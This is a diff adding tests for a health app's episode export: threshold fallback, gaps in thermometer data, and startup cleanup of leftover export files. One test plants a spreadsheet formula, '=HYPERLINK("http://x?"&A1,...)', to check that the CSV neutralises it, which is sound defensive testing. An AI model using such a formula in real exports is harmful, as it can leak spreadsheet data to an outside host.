@@ -2,6 +2,7 @@ import { describe, expect, test } from 'vitest';
 import { settle } from '../app/boot-app';
 import { query, startedApp, type Monitor } from '../monitor/monitor-testing';
 import { ONE_PIXEL_PNG } from '../platform/fakes/fake-charts';
+import { FakeFiles } from '../platform/fakes/fake-platform';
 import { CSV_TYPE, PDF_TYPE } from './episode-export';
 import { EPISODE_IDS as ID } from './record-ids';
 
@@ -77,6 +78,33 @@ describe('exporting an episode', () => {
     expect(page.notes.rows.map((r) => r.title)).toEqual(['Paracetamol, "2.5 ml"', 'Later']);
   });
 
+  test('with no threshold in the app state (settings not read) the report counts against the 38.0 the alarm acts on', async () => {
+    const a = await startedApp();
+    a.state.temperaturaAlarma = undefined;
+    await openEpisode(a);
+    await tap(a);
+    expect(a.platform.reports.pages[0].facts.at(-1)).toEqual({ label: 'Time at or above 38.0 °C', value: '2 min' });
+  });
+
+  test('an hour the thermometer sent nothing counts no time at or above the threshold', async () => {
+    const a = await startedApp();
+    const id = await openEpisode(a, String(T0 + 66 * MIN));
+    await query(a, "INSERT INTO temperatura_table (idEpisodio, fecha, valor) VALUES (?, ?, '38.5')", [id, String(T0 + 64 * MIN)]);
+    await tap(a);
+    expect(a.platform.reports.pages[0].facts.at(-1)?.value).toBe('4 min');
+  });
+
+  test('a note a spreadsheet would run gets its apostrophe in the CSV only; the report shows it as typed', async () => {
+    const a = await startedApp();
+    const id = await openEpisode(a);
+    const typed = '=HYPERLINK("http://x?"&A1,"see")';
+    await query(a, 'UPDATE annotations_table SET titulo = ?, descripcion = ? WHERE idEpisodio = ? AND titulo = ?', [typed, '-2 ml', id, 'Later']);
+    await tap(a);
+    const csv = await [...a.platform.files.written.values()][0].text();
+    expect(csv).toContain(`,"'=HYPERLINK(""http://x?""&A1,""see"")","'-2 ml"\r\n`);
+    expect(a.platform.reports.pages[0].notes.rows.at(-1)).toMatchObject({ title: typed, description: '-2 ml' });
+  });
+
   test('in Russian and Fahrenheit, as the settings say at the tap', async () => {
     const a = await startedApp();
     await openEpisode(a, String(T0 + 6 * MIN));
@@ -148,5 +176,28 @@ describe('exporting an episode', () => {
     expect(a.platform.dialogs.last?.message).toBe('The report could not be made.');
     expect(a.platform.log.lines).toContain(`Export failed: episode ${id} not found`);
     expect(a.platform.reports.pages).toEqual([]);
+  });
+});
+
+describe('export files left behind', () => {
+  const LEFT = ['calidra-episode-3-20261231-004400.csv', 'calidra-episode-3-20261231-004400.pdf'];
+  const KEPT = ['img-1767138240000.jpg', 'calidra-episode-notes.txt', 'captura-1767138240000.jpg'];
+
+  test('by a page that died while sharing them: removed at the next start, with a log line; every other file stays', async () => {
+    const files = new FakeFiles();
+    for (const name of [...LEFT, ...KEPT]) files.stored.add(name);
+    const a = await startedApp({ platform: { files } });
+    expect([...files.stored]).toEqual(KEPT);
+    expect(a.platform.log.lines.filter((l) => l.startsWith('Leftover'))).toEqual(LEFT.map((n) => `Leftover export file removed: ${n}`));
+  });
+
+  test('a folder that cannot be listed is logged and the start goes on', async () => {
+    const files = new FakeFiles();
+    files.stored.add(LEFT[0]);
+    files.failList = 'folder unreadable';
+    const a = await startedApp({ platform: { files } });
+    expect([...files.stored]).toEqual([LEFT[0]]);
+    expect(a.platform.log.lines).toContain('Leftover export files not looked for: folder unreadable');
+    expect(a.state.activa).toBe(1);
   });
 });
